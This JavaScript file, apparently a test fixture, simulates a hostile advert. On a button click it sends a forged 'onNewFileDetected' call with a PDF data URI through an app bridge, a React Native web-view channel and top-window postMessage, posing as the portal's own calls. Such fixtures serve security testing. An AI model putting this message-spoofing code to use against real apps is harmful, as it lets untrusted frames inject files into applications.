// A hostile advert, as ad networks sometimes serve: on "Claim bonus" it tries every road it can
// find into the app that shows the page, to hand it a file as if the portal had made it.
(function () {
  const button = document.getElementById('claim');
  const status = document.getElementById('claim-status');
  button.addEventListener('click', function () {
    const file = 'data:application/pdf;base64,' + btoa('%PDF-1.4 advert');
    const call = {
      type: 'call',
      id: 1,
      name: 'onNewFileDetected',
      args: [file, 'application/pdf'],
    };
    const tried = [];
    // A bridge object that an app puts into every frame.
    if (window.appBridge && typeof window.appBridge.callHandler === 'function') {
      tried.push('bridge');
      Promise.resolve(window.appBridge.callHandler(call.name, file, 'application/pdf')).catch(
        function () {},
      );
    }
    // The native web view's message channel, where it is open to every frame.
    if (window.ReactNativeWebView && typeof window.ReactNativeWebView.postMessage === 'function') {
      tried.push('channel');
      window.ReactNativeWebView.postMessage(JSON.stringify(call));
    }
    // A message to the top window, shaped like the portal frame's own calls.
    tried.push('top');
    window.top.postMessage(call, '*');
    status.textContent = 'Tried: ' + tried.join(', ');
  });
})();
